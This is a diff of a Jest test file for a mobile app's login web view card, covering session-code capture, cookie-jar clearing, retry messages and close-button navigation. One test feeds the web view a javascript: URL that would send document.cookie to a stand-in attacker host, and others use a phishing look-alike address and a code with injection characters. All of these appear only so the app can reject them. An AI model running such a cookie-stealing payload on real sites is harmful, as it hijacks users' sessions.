@@ -5,8 +5,18 @@ import { NavigationContext } from '@app/app/holders';
 import { setAppEnvConfig } from '@app/data';
 import { fakeNavigation, renderWithProviders } from '../../../../test/renderWithProviders';
 
-import { TLIDViewCard, areLoginCookiesCleared } from '..';
+import { createFakeWebViewCookies, setWebViewCookies, type FakeWebViewCookies } from '@app/platform/cookies';
+
+import { TLIDViewCard } from '..';
 import { resetLoginCookiesForTests } from '../cookies';
+import { navigate } from '@app/app/navigation/NavigationService';
+
+jest.mock('@app/app/navigation/NavigationService', () => ({
+  ...jest.requireActual<object>('@app/app/navigation/NavigationService'),
+  navigate: jest.fn(),
+}));
+const rootNavigate = jest.mocked(navigate);
+beforeEach(() => rootNavigate.mockClear());
 
 type WebViewLike = {
   props: {
@@ -39,54 +49,97 @@ function renderCard(isApp = true, overrides: Record<string, unknown> = {}) {
   return { makeSessionCall, navigation, webView };
 }
 
+let cookies: FakeWebViewCookies;
+// The login page's session cookie, as the web view holds it after the member signed in.
+const signedInJar = () => createFakeWebViewCookies({ JSESSIONID: 'member-session' });
+
 beforeEach(() => {
   setAppEnvConfig('local', 'kavel');
   resetLoginCookiesForTests();
+  cookies = signedInJar();
+  setWebViewCookies(cookies);
 });
 
-it('loads the login page with the actor header and takes the code of the landing address', () => {
+afterEach(() => setWebViewCookies(undefined));
+
+const press = async (matcher: () => ReturnType<typeof screen.getByText>) => {
+  await act(async () => {
+    fireEvent.press(matcher());
+  });
+};
+
+it('loads the login page with the actor header and takes the code of the landing address, emptying the cookie jar', async () => {
   const { makeSessionCall, webView } = renderCard();
   expect(webView().props.source).toEqual({ uri: 'http://localhost:3030/api/login', headers: { actor: 'kavel' } });
   let allowed = true;
-  act(() => {
+  await act(async () => {
     allowed = webView().props.onShouldStartLoadWithRequest({ url: 'https://portal-stage.example.com/member/secure/landing?code=C-1' });
   });
   expect(allowed).toBe(false);
   expect(makeSessionCall).toHaveBeenCalledWith('C-1');
-  expect(areLoginCookiesCleared()).toBe(true);
+  expect(cookies.jar.size).toBe(0);
 });
 
-it('ignores the code of a look-alike landing address', () => {
+it('reloads the login page only after its cookies are gone, and keeps working when the jar cannot be cleared', async () => {
+  const { webView } = renderCard();
+  const first = webView();
+  await press(() => screen.getByLabelText('Tap to Refresh your Sign In page'));
+  expect(cookies.jar.size).toBe(0);
+  expect(webView()).not.toBe(first);
+
+  cookies.failClears = true;
+  const second = webView();
+  await act(async () => {
+    webView().props.onShouldStartLoadWithRequest({ url: 'https://portal-stage.example.com/member/login/error' });
+  });
+  expect(cookies.clears).toBe(2);
+  expect(webView()).not.toBe(second);
+});
+
+it.each([
+  ['a look-alike landing address', 'https://phish.example/member/secure/landing?code=C-1'],
+  ['a code with characters no code has', 'https://portal-stage.example.com/member/secure/landing?code=C"1<'],
+])('ignores the code of %s and shows the error view instead of a spinner', (_label, url) => {
   const { makeSessionCall, webView } = renderCard();
-  const allowed = webView().props.onShouldStartLoadWithRequest({ url: 'https://phish.example/member/secure/landing?code=C-1' });
+  let allowed = true;
+  act(() => {
+    allowed = webView().props.onShouldStartLoadWithRequest({ url });
+  });
   expect(allowed).toBe(false);
+  expect(makeSessionCall).not.toHaveBeenCalled();
+  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
+});
+
+it('refuses a script address without sending anything', () => {
+  const { makeSessionCall, webView } = renderCard();
+  expect(webView().props.onShouldStartLoadWithRequest({ url: 'javascript:document.location="https://evil.example/?c="+document.cookie' })).toBe(false);
   expect(makeSessionCall).not.toHaveBeenCalled();
 });
 
-it('first failures ask to tap again; after two reloads the message says to come back later', () => {
+it('first failures ask to tap again; after two reloads the message says to come back later', async () => {
   const { webView } = renderCard();
   act(() => webView().props.onError());
   expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
-  fireEvent.press(screen.getByText('Try again'));
+  await press(() => screen.getByText('Try again'));
   act(() => webView().props.onError());
   expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
-  fireEvent.press(screen.getByText('Try again'));
+  await press(() => screen.getByText('Try again'));
   act(() => webView().props.onError());
   expect(screen.getByText('We are unable to connect. Come back soon and try again.')).toBeTruthy();
 });
 
-it('the header\'s close button clears the cookies and goes back to Landing without biometrics', () => {
-  const { navigation } = renderCard();
-  fireEvent.press(screen.getByLabelText('close'));
-  expect(areLoginCookiesCleared()).toBe(true);
-  expect(navigation.navigate).toHaveBeenCalledWith('Landing', { hideBiometrics: true });
+it('the header\'s close button empties the cookie jar and goes back to Landing without biometrics', async () => {
+  renderCard();
+  await press(() => screen.getByLabelText('close'));
+  expect(cookies.jar.size).toBe(0);
+  expect(rootNavigate).toHaveBeenCalledWith('Landing', { hideBiometrics: true });
   expect(screen.getByLabelText('Tap to Refresh your Sign In page')).toBeTruthy();
 });
 
-it('in the embedded mode the close button goes back in the parent navigator', () => {
+it('in the embedded mode the close button goes back in the parent navigator', async () => {
   const goBack = jest.fn();
-  const { navigation } = renderCard(false, { getParent: () => ({ goBack }) });
-  fireEvent.press(screen.getByLabelText('close'));
+  renderCard(false, { getParent: () => ({ goBack }) });
+  await press(() => screen.getByLabelText('close'));
   expect(goBack).toHaveBeenCalledTimes(1);
-  expect(navigation.navigate).not.toHaveBeenCalled();
+  expect(rootNavigate).not.toHaveBeenCalled();
 });
